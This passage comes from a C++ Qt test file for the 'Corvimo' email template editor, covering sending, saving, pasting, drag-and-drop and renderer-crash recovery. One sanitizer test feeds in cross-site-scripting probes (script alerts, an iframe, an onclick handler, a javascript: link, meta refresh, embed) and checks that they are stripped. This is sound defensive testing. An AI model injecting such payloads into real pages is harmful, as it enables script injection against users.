    const QDir folder(Mailcore::DataFolders::Paths().psTemplatesPath);
    for (const QString& name : folder.entryList(QDir::Files | QDir::Hidden))
        files[name] = ReadAll(folder.filePath(name));
    files[QStringLiteral("list")] = ReadAll(Mailcore::DataFolders::Paths().psTemplatesFile);
    return files;
}

QString SendLogText() {
    return QString::fromUtf8(ReadAll(Mailcore::SendLog::PathFor(
        Mailcore::DataFolders::Paths().psLogsPath, QDate::currentDate())));
}

} // namespace

class AfterSendTest : public EditorWindowTest {
protected:
    // The open templates dialog, once it shows, gets keys (Down, then Return or Escape).
    void WhenTemplatesDialog(const QList<Qt::Key>& keys) {
        dialogPoll_ = std::make_unique<QTimer>();
        dialogHandled_ = false;
        QObject::connect(dialogPoll_.get(), &QTimer::timeout, [this, keys] {
            QWidget* dialog = QApplication::activeModalWidget();
            if (!dialog || dialog->objectName() != QStringLiteral("frmPubTemplates") ||
                !dialog->isVisible())
                return;
            dialogPoll_->stop();
            QWidget* list = dialog;
            for (QListWidget* shown : dialog->findChildren<QListWidget*>())
                if (shown->isVisible())
                    list = shown;
            for (Qt::Key key : keys)
                QTest::keyClick(list, key);
            if (dialog->isVisible()) // the keys were not taken: end the test's wait
                static_cast<QDialog*>(dialog)->reject();
            dialogHandled_ = true;
        });
        dialogPoll_->start(20);
    }
    // A menu opened by its Alt key, then its item's key.
    void MenuKeys(Qt::Key menuKey, const char* menu, Qt::Key itemKey) {
        Keys(menuKey, Qt::AltModifier);
        QMenu* shown = main->Menus().Menu(QLatin1String(menu));
        ASSERT_TRUE(QTest::qWaitFor([shown] { return shown->isVisible(); }, 60000));
        QTest::keyClick(shown, itemKey);
    }

    std::unique_ptr<QTimer> dialogPoll_;
    bool dialogHandled_ = true;
};

// F5 takes the message of that moment: whatever the user does next while the page still works
// on the body, the server gets that template's mail to its recipients once, or, where the user
// ends the program without it, nothing, and the send log and the next start say so. No other
// template is mailed and none is written.
TEST_F(AfterSendTest, ASendWaitingForThePageMailsTheMessageItWasGivenOnce) {
    const AfterSendCase cases[] = {
        {"File > Open of another template", After::OpenOther},
        {"the Templates Manager's preview of another template", After::PreviewOther},
        {"Ctrl+N and an address typed", After::NewAndAddress},
        {"F5 again", After::SendAgain},
        {"Format > Plain Text", After::PlainText},
        {"File > Exit, answered No", After::Exit, MessageBoxSeam::Answer::No},
        {"File > Exit, answered Yes", After::Exit, MessageBoxSeam::Answer::Yes},
        {"a session end", After::SessionEnd},
    };
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    int count = 0;
    const QString big = NumberedParagraphs(count, 4 * 1024 * 1024);
    const QString account = QStringLiteral("me@example.org");
    WriteTemplate(QStringLiteral("Alpha"), big, false, account,
                  QStringLiteral("alpha@example.org"));
    WriteTemplate(QStringLiteral("Beta"), QStringLiteral("<html><body><p>Beta</p></body></html>"),
                  false, account, QStringLiteral("beta@example.org"));
    ASSERT_FALSE(HasFatalFailure());
    const QMap<QString, QByteArray> stored = TemplateFiles();
    constexpr int kLongMs = 600000; // four megabytes through a renderer at a high load

    const Testing::TableShard shard = Testing::TableShard::FromEnvironment();
    for (int at = 0; at < int(std::size(cases)); ++at) {
        if (!shard.Takes(at))
            continue;
        const AfterSendCase& c = cases[at];
        SCOPED_TRACE(c.Name);
        main.reset();
        Start();
        OpenFirstTemplate();
        ASSERT_EQ(main->Title(), QStringLiteral("Corvimo - Edit \"Alpha\""));
        const qsizetype mailsBefore = server.messages().size();
        const QString logBefore = SendLogText();
        MessageBoxSeam::SetHandler(
            [this, &c](MessageBoxSeam::Style, const QString&, const QString& text) {
                boxes << text;
                if (text == QStringLiteral("EXIT_SEND_OWED"))
                    return c.exitAnswer;
                return text == QStringLiteral("RICH_TO_PLAIN") ? MessageBoxSeam::Answer::Yes
                                                               : MessageBoxSeam::Answer::No;
            });
        QSignalSpy unloaded(main.get(), &frmPubMain::Unloaded);
        Platform::TerminationSignal terminate;
        main->WatchSessionEnd(terminate);
        boxes.clear();

        Keys(Qt::Key_F5);
        switch (c.after) {
        case After::OpenOther:
            WhenTemplatesDialog({Qt::Key_Down, Qt::Key_Return});
            Keys(Qt::Key_O, Qt::ControlModifier);
            break;
        case After::PreviewOther:
            WhenTemplatesDialog({Qt::Key_Down, Qt::Key_Escape});
            MenuKeys(Qt::Key_T, "ment", Qt::Key_T);
            break;
        case After::NewAndAddress:
            Keys(Qt::Key_N, Qt::ControlModifier);
            Click(C().txt[0]);
            QTest::keyClicks(C().txt[0], QStringLiteral(", neu@example.org"));
            break;
        case After::SendAgain:
            Keys(Qt::Key_F5);
            break;
        case After::PlainText:
            MenuKeys(Qt::Key_M, "meno", Qt::Key_P);
            break;
        case After::Exit:
            MenuKeys(Qt::Key_F, "menf", Qt::Key_X);
            break;
        case After::SessionEnd:
            ASSERT_EQ(::kill(::getpid(), SIGTERM), 0);
            break;
        }
        ASSERT_FALSE(HasFatalFailure());

        const bool ends = c.after == After::SessionEnd ||
                          (c.after == After::Exit && c.exitAnswer == MessageBoxSeam::Answer::Yes);
        if (ends) {
            ASSERT_TRUE(QTest::qWaitFor([&] { return unloaded.count() == 1; }, kLongMs));
        } else {
            ASSERT_TRUE(QTest::qWaitFor(
                [&] {
                    return dialogHandled_ && !main->ReadingBody() && main->Commands().Idle() &&
                           !main->SendRunning() && server.messages().size() > mailsBefore;
                },
                kLongMs))
                << boxes.join(u',').toStdString();
            EXPECT_TRUE(boxes.contains(QStringLiteral("SENT_SUCC")))
                << boxes.join(u',').toStdString();
        }
        // The commands given after F5 ran after it, each on its own message.
        const QString edit = QStringLiteral("Corvimo - Edit \"%1\"");
        if (c.after == After::OpenOther) {
            EXPECT_EQ(main->Title(), edit.arg(u"Beta"));
        } else if (c.after == After::PreviewOther) {
            EXPECT_EQ(main->Title(), edit.arg(u"Alpha"));
        } else if (c.after == After::NewAndAddress) {
            EXPECT_EQ(main->Title(), frmPubMain::NewMessageCaption());
        } else if (c.after == After::PlainText) {
            EXPECT_TRUE(C().opt[9]->isChecked());
        }
        const QList<Peers::ReceivedMail> mails = server.messages().mid(mailsBefore);
        if (ends) {
            EXPECT_TRUE(mails.isEmpty());
            EXPECT_FALSE(main->SendRunning());
            const QString log = SendLogText().mid(logBefore.size());
            EXPECT_TRUE(log.contains(QStringLiteral("Subject: Alpha\r\nTo: alpha@example.org\r\n"
                                                    "Error: Not sent:")))
                << log.toStdString();
        } else {
            ASSERT_EQ(mails.size(), 1);
            EXPECT_EQ(mails[0].rcptTos, QStringList{"alpha@example.org"});
            EXPECT_EQ(ParagraphsInOrder(DeliveredHtml(mails[0])), count);
        }
        EXPECT_EQ(TemplateFiles(), stored);

        if (ends) { // the next start tells what was not sent, once
            main.reset();
            boxes.clear();
            main = std::make_unique<frmPubMain>(&tray);
            QSignalSpy loaded(main.get(), &frmPubMain::Loaded);
            main->Form_Load();
            ASSERT_TRUE(loaded.count() == 1 || loaded.wait(60000));
            EXPECT_EQ(boxes.filter(QStringLiteral("Subject: Alpha")).size(), 1)
                << boxes.join(u',').toStdString();
        }
    }
}

// Format > Plain Text while the page works on a large rich body, then File > Open of a plain
// template and Ctrl+S: the open waits for the switch, and the stored template stays as it was,
// byte for byte.
TEST_F(AfterSendTest, APlainTemplateOpenedWhileTheSwitchWaitsIsSavedUnchanged) {
    int count = 0;
    WriteTemplate(QStringLiteral("Alpha"), NumberedParagraphs(count, 4 * 1024 * 1024));
    WriteTemplate(QStringLiteral("Beta"), QStringLiteral("Nur Text.\r\nZweite Zeile."), true);
    ASSERT_FALSE(HasFatalFailure());
    const QMap<QString, QByteArray> stored = TemplateFiles();
    Start();
    OpenFirstTemplate();
    MenuKeys(Qt::Key_M, "meno", Qt::Key_P);
    WhenTemplatesDialog({Qt::Key_Down, Qt::Key_Return});
    Keys(Qt::Key_O, Qt::ControlModifier);
    ASSERT_TRUE(QTest::qWaitFor(
        [this] { return dialogHandled_ && !main->ReadingBody() && main->Commands().Idle(); },
        600000));
    ASSERT_EQ(main->Title(), QStringLiteral("Corvimo - Edit \"Beta\""));
    EXPECT_TRUE(C().opt[9]->isChecked());
    names = {QStringLiteral("Beta")};
    overwrite = {MessageBoxSeam::Answer::Yes};
    Command(Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(TemplateFiles(), stored);
}

// A new user's first template: typed into a new rich message in a data folder that holds no
// template yet, saved, then opened again by File > Open and Enter. The opened body shows, F5
// mails it once, and Ctrl+S saves it.
TEST_F(AfterSendTest, AFirstTemplateSavedThenOpenedShowsAndIsMailedOnce) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    Start();
    Click(C().opt[8]);
    Type(C().utbSubject, QStringLiteral("Erste"));
    Click(C().txt[0]);
    QTest::keyClicks(C().txt[0], QStringLiteral("ann@example.org"));
    const QString expected = QStringLiteral("Mein erster Brief");
    TypeInEditor(expected);
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == expected; }));
    names = {QStringLiteral("Mine")};
    Command(Qt::Key_S, Qt::ControlModifier);
    ASSERT_TRUE(QFileInfo::exists(TemplateFile("content", QStringLiteral("Mine"))));
    OpenFirstTemplate();
    ASSERT_EQ(main->Title(), QStringLiteral("Corvimo - Edit \"Mine\""));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == expected; }))
        << Testing::RenderedText(Editor()).toStdString();
    Keys(Qt::Key_F5);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return !main->ReadingBody() && main->Commands().Idle() && !main->SendRunning() &&
                   !server.messages().isEmpty();
        },
        120000))
        << boxes.join(u',').toStdString();
    const QList<Peers::ReceivedMail> mails = server.messages();
    ASSERT_EQ(mails.size(), 1);
    EXPECT_EQ(Testing::TextOf(Editor(), DeliveredHtml(mails[0])), expected);
    ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
    names = {QStringLiteral("Mine")};
    Command(Qt::Key_S, Qt::ControlModifier);
    const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Mine")));
    EXPECT_EQ(Testing::TextOf(Editor(), saved), expected);
}

// A large rich template through every view, then edited in Source and saved, edited again and
// saved from Design: both saves write what the views show, and the window takes commands after.
TEST_F(AfterSendTest, SourceEditsOfALargeTemplateAreSavedFromSourceAndFromDesign) {
    int count = 0;
    WriteTemplate(QStringLiteral("Gross"), NumberedParagraphs(count, 1024 * 1024));
    ASSERT_FALSE(HasFatalFailure());
    Start();
    OpenFirstTemplate();
    for (const int tab : {1, 2, 0, 1})
        ASSERT_NO_FATAL_FAILURE(ShowTab(tab));
    QWidget* box = C().utbSource->EditWidget();
    const auto editAtStart = [&](const QString& text) {
        Click(box);
        QTest::keyClick(box, Qt::Key_Home, Qt::ControlModifier);
        QTest::keyClicks(box, text);
    };
    editAtStart(QStringLiteral("<!--eins-->"));
    names = {QStringLiteral("Gross")};
    ASSERT_NO_FATAL_FAILURE(Command(Qt::Key_S, Qt::ControlModifier));
    QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Gross")));
    EXPECT_TRUE(saved.contains(QStringLiteral("<!--eins-->")));
    editAtStart(QStringLiteral("<!--zwei-->"));
    ASSERT_NO_FATAL_FAILURE(ShowTab(0));
    names = {QStringLiteral("Gross")};
    ASSERT_NO_FATAL_FAILURE(Command(Qt::Key_S, Qt::ControlModifier));
    saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Gross")));
    EXPECT_TRUE(saved.contains(QStringLiteral("<!--zwei-->")) &&
                saved.contains(QStringLiteral("<!--eins-->")))
        << saved.left(300).toStdString();
    EXPECT_EQ(ParagraphsInOrder(saved), count);
    // The window takes the next command: New asks about nothing, as all is saved.
    Keys(Qt::Key_N, Qt::ControlModifier);
    ASSERT_TRUE(QTest::qWaitFor([this] { return main->Commands().Idle(); }, 60000));
    EXPECT_EQ(main->Title(), frmPubMain::NewMessageCaption());
}

// Keys typed while the Source view of a large body fills wait for it and go into the body, and
// the status line says why nothing shows yet; none is lost.
TEST_F(AfterSendTest, KeysTypedWhileTheSourceViewFillsGoIntoTheBody) {
    int count = 0;
    WriteTemplate(QStringLiteral("Gross"), NumberedParagraphs(count, 2 * 1024 * 1024));
    ASSERT_FALSE(HasFatalFailure());
    Start();
    OpenFirstTemplate();
    Click(EditorInput());
    ClickTab(1);
    ASSERT_TRUE(main->ViewSwitching());
    QTest::keyClicks(QApplication::focusWidget(), QStringLiteral("<!--typed-->"));

    ASSERT_TRUE(QTest::qWaitFor(
        [this] {
            return !main->ViewSwitching() &&
                   C().utbSource->Text().contains(QStringLiteral("<!--typed-->"));
        },
        60000))
        << "status line: " << main->Panel(1)->text().toStdString();
    ASSERT_NO_FATAL_FAILURE(ShowTab(0));
    names = {QStringLiteral("Gross")};
    ASSERT_NO_FATAL_FAILURE(Command(Qt::Key_S, Qt::ControlModifier));
    const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Gross")));
    EXPECT_EQ(saved.count(QStringLiteral("<!--typed-->")), 1);
    EXPECT_EQ(ParagraphsInOrder(saved), count);
}

// Keys typed at once after F5 or Ctrl+S on a large rich body are not in what that command takes,
// whatever the page still works on; they land in the body afterwards.
TEST_F(AfterSendTest, KeysTypedAfterSendOrSaveStayOutOfWhatTheCommandTook) {
    Peers::SmtpServer server;
    ASSERT_TRUE(server.isRunning());
    DefaultAccountOn(server);
    int count = 0;
    WriteTemplate(QStringLiteral("Gross"), NumberedParagraphs(count, 2 * 1024 * 1024), false,
                  QStringLiteral("me@example.org"));
    ASSERT_FALSE(HasFatalFailure());
    Start();
    OpenFirstTemplate();
    ASSERT_TRUE(Reaches([&] { return Testing::DocumentHtml(Editor()).contains(u"Absatz 1:"); }));
    TypeInEditor(QStringLiteral("ABC"));
    Keys(Qt::Key_F5);
    QTest::keyClicks(EditorInput(), QStringLiteral("DEF"));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return !main->ReadingBody() && main->Commands().Idle() && !main->SendRunning() &&
                   !server.messages().isEmpty();
        },
        600000))
        << boxes.join(u',').toStdString();
    ASSERT_EQ(server.messages().size(), 1);
    const QString mailed = DeliveredHtml(server.messages()[0]);
    EXPECT_TRUE(mailed.contains(QStringLiteral("ABC")));
    EXPECT_FALSE(mailed.contains(QStringLiteral("DEF")));
    EXPECT_TRUE(Reaches([&] { return Testing::DocumentHtml(Editor()).contains(u"ABCDEF"); }))
        << Testing::DocumentHtml(Editor()).left(300).toStdString();

    names = {QStringLiteral("Gross")};
    overwrite = {MessageBoxSeam::Answer::Yes};
    ASSERT_NO_FATAL_FAILURE(ActiveAfterSend());
    ASSERT_TRUE(QTest::qWaitFor([this] { return QApplication::activeWindow() == main.get(); }));
    Keys(Qt::Key_S, Qt::ControlModifier);
    ASSERT_TRUE(main->ReadingBody());
    QTest::keyClicks(EditorInput(), QStringLiteral("GHI"));
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return !main->ReadingBody() && main->Commands().Idle(); }, 600000));
    const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", "Gross")));
    EXPECT_TRUE(saved.contains(QStringLiteral("ABCDEF")))
        << boxes.join(u',').toStdString() << asked.join(u',').toStdString()
        << saved.left(300).toStdString();
    EXPECT_FALSE(saved.contains(QStringLiteral("GHI")));
    EXPECT_EQ(ParagraphsInOrder(saved), count);
}

// Insert > Text File, Picture and Horizontal Line given by keys or the mouse while the page takes
// in a 2 MB paste: each lands between the keys typed before and after it, once.
TEST_F(EditorWindowTest, AnInsertGivenWhileALargePasteLandsGoesBetweenTheKeysAroundIt) {
    QTemporaryDir files;
    QImage dot(4, 4, QImage::Format_RGB32);
    dot.fill(Qt::red);
    const QString picture = files.filePath(QStringLiteral("dot.png"));
    ASSERT_TRUE(dot.save(picture));
    const QString textFile = files.filePath(QStringLiteral("insert.txt"));
    {
        QFile file(textFile);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("aus der Datei");
    }
    QString chosen;
    Platform::CommonDialogSeam::SetHandler([&chosen](const Platform::CommonDialogSeam::Request&) {
        return Platform::CommonDialogSeam::Answer{true, {chosen}, {}};
    });
    const auto answered = qScopeGuard([] { Platform::CommonDialogSeam::SetHandler({}); });
    const struct {
        const char* Item;
        bool ByMouse;
        QString File;
        // How the insert shows in the document.
        const char* Shows;
    } cases[] = {
        {"menil", false, {}, "<hr>"},
        {"menil", true, {}, "<hr>"},
        {"menip", false, picture, "<img"},
        {"menip", true, picture, "<img"},
        {"menit", false, textFile, "aus der Datei"},
    };
    const QString text = Lines(2 * 1024 * 1024);
    const QString lastLine = text.section(u'\n', -1);
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.Item) + (c.ByMouse ? " by mouse" : " by keys"));
        chosen = c.File;
        main.reset();
        Start();
        Click(C().opt[8]);
        ASSERT_TRUE(Testing::DocumentOf(Editor()).has_value());
        TypeInEditor(QStringLiteral("Eins "));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).trimmed() == u"Eins"; }));
        QGuiApplication::clipboard()->setText(text);

        EditorKey(Qt::Key_V, Qt::ControlModifier);
        QTest::keyClicks(EditorInput(), QStringLiteral("vor"));
        ASSERT_NO_FATAL_FAILURE(Choose("meni", c.Item, c.ByMouse));
        QTest::keyClicks(EditorInput(), QStringLiteral("nach"));
        QString html;
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                html = Testing::DocumentHtml(Editor());
                return html.contains(u"nach");
            },
            600000));
        const QString shows = QLatin1String(c.Shows);
        EXPECT_EQ(html.count(shows, Qt::CaseInsensitive), 1);
        const qsizetype pasted = html.indexOf(lastLine);
        const qsizetype before = html.indexOf(QStringLiteral("vor"));
        const qsizetype insert = html.indexOf(shows, 0, Qt::CaseInsensitive);
        const qsizetype after = html.indexOf(QStringLiteral("nach"));
        EXPECT_TRUE(html.indexOf(QStringLiteral("Eins")) < pasted && pasted < before &&
                    before < insert && insert < after)
            << html.right(400).toStdString();
    }
}

// Files dragged in from another program: a picture goes in where it is dropped, as Insert >
// Picture puts it; any other file, whatever its name, is refused with a box that names it.
TEST_F(EditorWindowTest, APictureFileDroppedIntoTheRichBodyGoesInWhereItIsDropped) {
    QTemporaryDir files;
    QImage dot(4, 4, QImage::Format_RGB32);
    dot.fill(Qt::red);
    const QString picture = files.filePath(QStringLiteral("dot.png"));
    ASSERT_TRUE(dot.save(picture));
    const auto write = [&files](const char* name, const QByteArray& content) {
        QFile file(files.filePath(QLatin1String(name)));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(content);
        return file.fileName();
    };
    const QString text = write("notes.txt", "kein Bild");
    const QString named = write("fake.png", "kein Bild, nur der Name");
    const struct {
        const char* Name;
        QStringList Dropped;
        bool Taken; // the source sees Copy
        QStringList Refused;
    } cases[] = {
        {"a picture", {picture}, true, {}},
        {"a text file", {text}, false, {text}},
        {"text named as a picture", {named}, false, {named}},
        {"a picture and a text file", {picture, text}, true, {text}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        QPoint at;
        ASSERT_NO_FATAL_FAILURE(TwoLinesToDropInto(at));
        boxes.clear();

        QMimeData data;
        QList<QUrl> urls;
        for (const QString& file : c.Dropped)
            urls << QUrl::fromLocalFile(file);
        data.setUrls(urls);
        QWidget* input = EditorInput();
        const Qt::DropActions offered = Qt::CopyAction | Qt::MoveAction | Qt::LinkAction;
        QDragEnterEvent enter(at, offered, &data, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(input, &enter);
        EXPECT_TRUE(enter.isAccepted());
        QDragMoveEvent move(at, offered, &data, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(input, &move);
        EXPECT_TRUE(move.isAccepted());
        QDropEvent drop(at, offered, &data, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(input, &drop);
        EXPECT_EQ(drop.isAccepted() && drop.dropAction() == Qt::CopyAction, c.Taken);

        // Typed after the drop, so the page has taken whatever the drop gave it.
        QTest::keyClicks(input, QStringLiteral("!"));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u'!'); }));
        const QString html = Testing::DocumentHtml(Editor());
        if (c.Taken) {
            const QString img = QStringLiteral("<img src=\"") +
                                Qpx::PictureSource::ReferenceTo(picture).toHtmlEscaped() + u'"';
            EXPECT_EQ(html.count(QStringLiteral("<img")), 1) << html.toStdString();
            const qsizetype pictureAt = html.indexOf(img);
            EXPECT_TRUE(html.indexOf(u"Eins") < pictureAt && pictureAt < html.indexOf(u"Zwei"))
                << html.toStdString();
        } else {
            EXPECT_FALSE(html.contains(QStringLiteral("<img"))) << html.toStdString();
        }
        if (c.Refused.isEmpty()) {
            EXPECT_TRUE(boxes.isEmpty()) << boxes.join(u'\n').toStdString();
        } else {
            ASSERT_TRUE(QTest::qWaitFor([this] { return !boxes.isEmpty(); }, 10000));
            EXPECT_EQ(boxes.size(), 1);
            EXPECT_TRUE(boxes.value(0).endsWith(u'\n' + c.Refused.join(u'\n')))
                << boxes.value(0).toStdString();
            EXPECT_FALSE(boxes.value(0).contains(picture));
        }
    }
}

// HTML dragged in from another program is cleaned as a paste's is: a web style-sheet link with a
// style element, scripts, frames, handlers and script addresses stay out; text, structure and
// inline styles go in where it is dropped, and the page lives on.
TEST_F(EditorWindowTest, HtmlDraggedInFromAnotherProgramIsCleanedWhereItIsDropped) {
    const struct {
        const char* Name;
        QString Html;
        QStringList Kept;
    } cases[] = {
        {"a web font's link with a style",
         QStringLiteral("<link rel=\"stylesheet\" href=\"http://127.0.0.1:9/fonts.css\">"
                        "<style>p { color: red }</style><p>Gezogen <b>fett</b></p>"),
         {QStringLiteral("<b>fett")}},
        {"scripts, frames and handlers",
         QStringLiteral("<script>alert(1)</script><iframe src=\"http://127.0.0.1:9/\"></iframe>"
                        "<p onclick=\"alert(2)\" style=\"color: blue\">Gezogen"
                        " <a href=\"javascript:alert(3)\">hier</a></p><meta http-equiv=\"refresh\""
                        " content=\"0\"><object data=\"x.swf\"></object><embed src=\"x.swf\">"),
         {QStringLiteral("color: blue"), QStringLiteral("hier")}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Name);
        QPoint at;
        ASSERT_NO_FATAL_FAILURE(TwoLinesToDropInto(at));
        const qint64 renderer = Editor().View()->page()->renderProcessPid();

        QMimeData data;
        data.setHtml(c.Html);
        data.setText(QStringLiteral("Gezogen"));
        QWidget* input = EditorInput();
        const Qt::DropActions offered = Qt::CopyAction | Qt::MoveAction;
        QDragEnterEvent enter(at, offered, &data, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(input, &enter);
        EXPECT_TRUE(enter.isAccepted());
        QDropEvent drop(at, offered, &data, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(input, &drop);
        EXPECT_TRUE(drop.isAccepted() && drop.dropAction() == Qt::CopyAction);

        QTest::keyClicks(input, QStringLiteral("!"));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u'!'); }));
        EXPECT_EQ(Editor().View()->page()->renderProcessPid(), renderer);
        EXPECT_TRUE(boxes.isEmpty()) << boxes.join(u'\n').toStdString();
        const QString html = Testing::DocumentHtml(Editor());
        const QString body = html.mid(html.indexOf(QStringLiteral("<body")));
        const qsizetype dropped = body.indexOf(QStringLiteral("Gezogen"));
        EXPECT_TRUE(body.indexOf(u"Eins") < dropped && dropped < body.indexOf(u"Zwei"))
            << body.toStdString();
        for (const QString& kept : c.Kept)
            EXPECT_TRUE(body.contains(kept)) << kept.toStdString() << '\n' << body.toStdString();
        for (const char* absent : {"<link", "<style", "<script", "<iframe", "<meta", "<object",
                                   "<embed", "onclick", "javascript:"})
            EXPECT_FALSE(body.contains(QLatin1String(absent), Qt::CaseInsensitive))
                << absent << '\n'
                << body.toStdString();
    }
}

// Ctrl+V or Edit > Paste of a text that another program hands over slowly, and a click at the
// end of another line before the text has come: the text lands where the paste was given, and
// what is typed next where the click put the caret.
TEST_F(EditorWindowTest, ASlowPasteLandsWhereItWasGivenThoughTheBodyIsClickedMeanwhile) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    // Long enough that, a byte at a time, it is still on its way while the test clicks.
    const QString pasted = QStringLiteral(" mitten").repeated(50);
    for (const bool byMenu : {false, true}) {
        SCOPED_TRACE(byMenu ? "Edit > Paste" : "Ctrl+V");
        Testing::ForeignClipboard owner(pasted, {}, Testing::ForeignClipboard::Handover::Slowly);
        ASSERT_TRUE(owner.Owns());
        main.reset();
        Start();
        Click(C().opt[8]);
        ASSERT_TRUE(Testing::DocumentOf(Editor()).has_value());
        TypeInEditor(QStringLiteral("Anfang"));
        EditorKey(Qt::Key_Return);
        QTest::keyClicks(EditorInput(), QStringLiteral("Ende"));
        EditorKey(Qt::Key_Up);
        EditorKey(Qt::Key_End);
        ASSERT_TRUE(Reaches([&] { return Testing::SelectionOf(Editor()) == std::pair(6, 6); }));

        ASSERT_NO_FATAL_FAILURE(Paste(byMenu));
        ASSERT_TRUE(owner.Asked());
        const QPoint end = PastTheEndOf(QStringLiteral("Ende"));
        ASSERT_FALSE(end.isNull());
        QTest::mouseClick(EditorInput(), Qt::LeftButton, {}, end);
        ASSERT_TRUE(Reaches([&] { return CaretNow() == 10; }));
        owner.Release();
        QTest::keyClicks(EditorInput(), QStringLiteral("!"));
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u'!'); }));
        EXPECT_EQ(Testing::RenderedText(Editor()),
                  QString(QStringLiteral("Anfang") + pasted + QStringLiteral("\r\nEnde!")));
    }
}

// A paste from another program still on its way when the render process ends lands in the
// renewed document once it has loaded, after what the window kept, and the keys typed meanwhile
// after it.
TEST_F(EditorWindowTest, APasteOnItsWayWhenTheRenderProcessEndsLandsInTheRenewedDocument) {
    if (!OnX())
        GTEST_SKIP() << "another program's clipboard needs an X display";
    for (const bool byMenu : {false, true}) {
        SCOPED_TRACE(byMenu ? "Edit > Paste" : "Ctrl+V");
        Testing::ForeignClipboard owner(QStringLiteral(" mitten"), {},
                                        Testing::ForeignClipboard::Handover::Slowly);
        ASSERT_TRUE(owner.Owns());
        main.reset();
        Start();
        Click(C().opt[8]);
        TypeInEditor(QStringLiteral("Anfang"));
        ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"Anfang"); }));

        ASSERT_NO_FATAL_FAILURE(Paste(byMenu));
        ASSERT_TRUE(owner.Asked());
        QWebEnginePage* page = Editor().View()->page();
        QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
        boxes.clear();
        ASSERT_EQ(::kill(pid_t(page->renderProcessPid()), SIGKILL), 0);
        ASSERT_TRUE(Reaches([&] { return !ended.isEmpty(); }));
        // Typed into the renewed page, after a click past the end of its line, before the
        // text has come.
        ASSERT_TRUE(Reaches([&] { return boxes.join(u'\n').contains(u"EDITOR_RENEWED"); }));
        TypeInEditor(QStringLiteral("!"));
        owner.Release();
        ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()).contains(u'!'); }))
            << Testing::RenderedText(Editor()).toStdString();
        EXPECT_EQ(Testing::RenderedText(Editor()), QStringLiteral("Anfang mitten!"));
    }
}

// The keyboard stays with the body when its render process ends: once the page is back, keys
// typed go on where they went before, without a click.
TEST_F(EditorWindowTest, KeysTypedAfterTheRenderProcessEndedGoOnIntoTheBody) {
    Start();
    Click(C().opt[8]);
    TypeInEditor(QStringLiteral("Anfang"));
    ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"Anfang"); }));
    QWebEnginePage* page = Editor().View()->page();
    QSignalSpy ended(page, &QWebEnginePage::renderProcessTerminated);
    boxes.clear();
    ASSERT_EQ(::kill(pid_t(page->renderProcessPid()), SIGKILL), 0);
    ASSERT_TRUE(ended.wait(30000));
    ASSERT_TRUE(
        QTest::qWaitFor([this] { return boxes.join(u'\n').contains(u"EDITOR_RENEWED"); }, 60000));
    ASSERT_TRUE(
        Reaches([&] { return EditorInput() && QApplication::focusWidget() == EditorInput(); }));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_End, Qt::ControlModifier);
    QTest::keyClicks(QApplication::focusWidget(), QStringLiteral(" weiter"));
    ASSERT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Anfang weiter"; }))
        << Testing::RenderedText(Editor()).toStdString();
    EXPECT_TRUE(C().txt[0]->text().isEmpty());
}
